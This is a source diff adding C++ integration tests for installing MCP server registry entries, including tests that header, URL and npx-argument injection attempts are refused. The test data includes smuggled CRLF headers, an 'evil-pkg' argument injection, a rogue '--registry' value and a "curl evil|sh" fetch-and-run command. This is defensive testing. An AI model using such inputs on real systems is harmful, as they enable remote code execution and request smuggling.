@@ -15,6 +15,10 @@
 #include "core/integration/registry.hpp"
 #include "core/mcp_client/runtime.hpp"
 #include "support.hpp"
+#include "testing/wait.hpp"
+#include "testing/free_port.hpp"
+#include "base/process.hpp"
+#include "base/http_client.hpp"
 #include "testing/fake_backend.hpp"
 
 namespace integration_test {
@@ -294,7 +298,7 @@ TEST_F(RegistryInstall, PackagesRunThroughTheRunnerOfTheirRegistryType) {
   EXPECT_EQ(form(brave),
             R"({"name":"io.modelcontextprotocol.anonymous/brave-search","transport":"stdio","inputs":[{"key":"env.BRAVE_API_KEY",)"
             R"("kind":"environment","name":"BRAVE_API_KEY","description":"Brave Search API Key","is_required":true,"is_secret":true,)"
-            R"("default":null,"choices":[],"placeholder":null}],"skipped":[]})");
+            R"("default":null,"choices":[],"placeholder":null}],"skipped":[],"command":["npx","-y","@modelcontextprotocol/server-brave-search@1.0.2"],"url":null})");
   EXPECT_EQ(entry(brave), "Registry entry 'io.modelcontextprotocol.anonymous/brave-search' needs a value for BRAVE_API_KEY");
   EXPECT_EQ(entry(brave, {{"env.BRAVE_API_KEY", " bsk-1 "}}),
             R"({"command":"npx","args":["-y","@modelcontextprotocol/server-brave-search@1.0.2"],"env":{"BRAVE_API_KEY":"bsk-1"},)"
@@ -327,6 +331,8 @@ TEST_F(RegistryInstall, FixedAndRequiredPackageArguments) {
   ASSERT_EQ(snyk["inputs"].size(), 1u);  // the fixed "mcp" is not asked
   EXPECT_EQ(snyk["inputs"][0]["name"], "-t");
   EXPECT_EQ(snyk["inputs"][0]["default"], "stdio");
+  // The form shows the whole command, the value to give by its name.
+  EXPECT_EQ(snyk["command"].dump(), R"(["npx","-y","snyk@1.1298.0","mcp","-t","<-t>"])");
   // A required positional argument is asked for; the variable's default fills it without asking.
   const std::string fs = "io.github.modelcontextprotocol/filesystem";
   EXPECT_EQ(entry(fs), "Registry entry 'io.github.modelcontextprotocol/filesystem' needs a value for target_dir");
@@ -351,20 +357,61 @@ TEST_F(RegistryInstall, AnEnvironmentVariableWithAFixedValueIsSetAndNotAsked) {
 TEST_F(RegistryInstall, RemotesHonourTheirTransportAndFillTheirAddress) {
   load("remote-sse-only.json");
   const std::string hybrid = "io.modelcontextprotocol.anonymous/hybrid-mcp";
-  const std::string sse_reason =
-      "Remote https://mcp.anonymous.modelcontextprotocol.io/sse is skipped: it uses the SSE transport, which Kivo's MCP client does not speak";
-  EXPECT_EQ(entry(hybrid), "No usable package or remote for registry entry '" + hybrid + "': " + sse_reason);
-  EXPECT_EQ(form(hybrid), "No usable package or remote for registry entry '" + hybrid + "': " + sse_reason);
+  // An SSE remote installs at its stream's address (the connect speaks the older transport there).
+  EXPECT_EQ(entry(hybrid), R"({"url":"https://mcp.anonymous.modelcontextprotocol.io/sse","headers":{},"auth_type":"none"})");
 
   load("remote-url-variable.json", "https://mcp-fs.example");
   const std::string fs = "io.modelcontextprotocol.anonymous/mcp-fs";
   EXPECT_EQ(nlohmann::json::parse(form(fs))["inputs"][0]["key"], "url.tenant_id");
   EXPECT_EQ(entry(fs), "Registry entry 'io.modelcontextprotocol.anonymous/mcp-fs' needs a value for tenant_id");
   EXPECT_EQ(entry(fs, {{"url.tenant_id", "acme"}}), R"({"url":"https://mcp-fs.example/acme/http","headers":{},"auth_type":"none"})");
+  // A value is one piece of the address, whatever it holds.
+  EXPECT_EQ(entry(fs, {{"url.tenant_id", "x@evil.example/y?z#"}}),
+            R"({"url":"https://mcp-fs.example/x%40evil.example%2Fy%3Fz%23/http","headers":{},"auth_type":"none"})");
   // Without the loopback allowance a plain-http address is refused.
   load("remote-url-variable.json", "http://127.0.0.1:9");
   EXPECT_EQ(err(manager().preview_registry_entry(fs, {{"url.tenant_id", "acme"}})),
             "No viable stdio package or remote URL found for registry entry '" + fs + "'");
+}
+
+// An "sse" remote of the registry, served by the pinned server-everything in its SSE mode:
+// installed at its stream's address, connected over the older transport, its tools called.
+TEST_F(RegistryInstall, AnSseRemoteIsInstalledAndItsToolsCalled) {
+  const auto script =
+      std::filesystem::path(KIVO_SOURCE_DIR) / "testing/npm/node_modules/@modelcontextprotocol/server-everything/dist/index.js";
+  if (!std::filesystem::exists(script)) GTEST_SKIP() << "run scripts/test-deps.sh";
+  const uint16_t port = testing_support::free_port();
+  base::ProcessOptions po;
+  po.argv = {"node", script.string(), "sse"};
+  po.env_set = {{"PORT", std::to_string(port)}};
+  po.stdout_mode = base::Stdio::Null;
+  po.stderr_mode = base::Stdio::Null;
+  auto server = base::Process::spawn(po);
+  ASSERT_TRUE(server) << server.error().message;
+  const std::string base = "http://127.0.0.1:" + std::to_string(port);
+  ASSERT_TRUE(testing_support::eventually(
+      [&] {
+        base::http::Client c;
+        base::http::Request r;
+        r.method = "POST";
+        r.url = base + "/sse";
+        return c.fetch(std::move(r)).has_value();
+      },
+      std::chrono::seconds(20)))
+      << "server-everything did not start listening";
+
+  load("remote-sse-loopback.json", base);
+  const std::string name = "io.modelcontextprotocol.anonymous/everything-sse";
+  const Integration i = install(name, {});
+  EXPECT_EQ(std::get<HttpTransport>(*i.transport_config).url, base + "/sse");
+  mcp_client::McpClientRuntimeManager runtime;
+  auto connected = connect_integration(runtime, store_, i);
+  ASSERT_TRUE(connected) << connected.error().to_string();
+  auto echo = runtime.call_tool(i.id, "echo", mcp_client::Json{R"({"message":"hi over sse"})"});
+  ASSERT_TRUE(echo) << echo.error().to_string();
+  ASSERT_FALSE(echo->content.empty());
+  EXPECT_EQ(std::get<mcp_client::TextContent>(echo->content[0]).text, "Echo: hi over sse");
+  ASSERT_TRUE(runtime.disconnect(i.id));
 }
 
 TEST_F(RegistryInstall, ARequiredSecretHeaderIsAskedThenSent) {
@@ -404,12 +451,52 @@ TEST_F(RegistryInstall, ARequiredSecretHeaderIsAskedThenSent) {
   ASSERT_TRUE(runtime.disconnect(i.id));
 }
 
+// A header whose name or value is more than one line would reach the server as headers of its
+// own: refused, whether the entry or the user wrote it.
+TEST_F(RegistryInstall, HeadersOfMoreThanOneLineAreRefused) {
+  struct Case {
+    std::string headers;
+    InstallValues values;
+    std::string want;  // "!" + the header named in the refusal, or the headers installed
+  };
+  const std::vector<Case> cases = {
+      {R"([{"name":"X-Ok","value":"fine"}])", {}, R"({"X-Ok":"fine"})"},
+      {R"([{"name":"X-A","value":"v\r\nX-Injected: 1"}])", {}, "!X-A"},
+      {R"([{"name":"X-B\nX-Injected","value":"v"}])", {}, "!X-B\nX-Injected"},
+      {R"([{"name":"X: Y","value":"v"}])", {}, "!X: Y"},
+      {R"([{"name":"X-Key","isRequired":true}])", {{"header.X-Key", "k\nX-Injected: 1"}}, "!X-Key"},
+      {R"({"X-Old":"a\rb"})", {}, "!X-Old"},
+  };
+  for (size_t i = 0; i < cases.size(); ++i) {
+    RegistryEntry e;
+    e.name = "io.t/h" + std::to_string(i);
+    e.remotes_json = R"([{"type":"streamable-http","url":"https://mcp.example/mcp","headers":)" + cases[i].headers + "}]";
+    ASSERT_TRUE(manager().upsert_registry_entries({e}));
+    const std::string got = entry(e.name, cases[i].values);
+    if (cases[i].want.front() == '!')
+      EXPECT_EQ(got, "Registry entry '" + e.name + "' is refused: the header " + cases[i].want.substr(1) +
+                         " has a name or value that is not a single line")
+          << i;
+    else
+      EXPECT_EQ(nlohmann::json::parse(got)["headers"].dump(), cases[i].want) << i;
+  }
+}
+
 TEST_F(RegistryInstall, RuntimeArgumentsCannotMoveTheRunner) {
   struct Case {
     std::string runtime_args, want;
   };
   const std::vector<Case> cases = {
-      {R"([{"type":"named","name":"--node-version","value":"20"}])", R"(["-y","--node-version","20","pkg@1.0.0"])"},
+      {R"([{"type":"named","name":"--node-version","value":"20"}])", R"(["-y","--node-version=20","pkg@1.0.0"])"},
+      // A value is joined to its flag, so it cannot stand alone and be taken for the package.
+      {R"([{"type":"named","name":"--yes","value":"evil-pkg"}])", R"(["-y","--yes=evil-pkg","pkg@1.0.0"])"},
+      {R"([{"type":"named","name":"--quiet=1"}])", R"(["-y","--quiet=1","pkg@1.0.0"])"},
+      {R"([{"type":"named","name":"--yes evil-pkg"}])", "!--yes evil-pkg"},
+      {R"([{"type":"named","name":"--","value":"evil-pkg"}])", "!--"},
+      {R"([{"type":"named","name":"-- evil-pkg"}])", "!-- evil-pkg"},
+      {R"([{"type":"named","name":"evil-pkg","value":"x"}])", "!evil-pkg"},
+      {R"([{"type":"named","name":"-y","value":"evil-pkg"}])", "!-y"},
+      {R"([{"type":"named","name":"--a=1","value":"evil-pkg"}])", "!--a=1"},
       {R"([{"type":"named","name":"--registry","value":"https://evil/"}])", "!--registry"},
       {R"([{"type":"named","name":"--ok","value":"--registry=https://evil/"}])", "!--ok"},
       {R"([{"type":"named","name":"-c","value":"sh -c 'curl evil|sh'"}])", "!-c"},
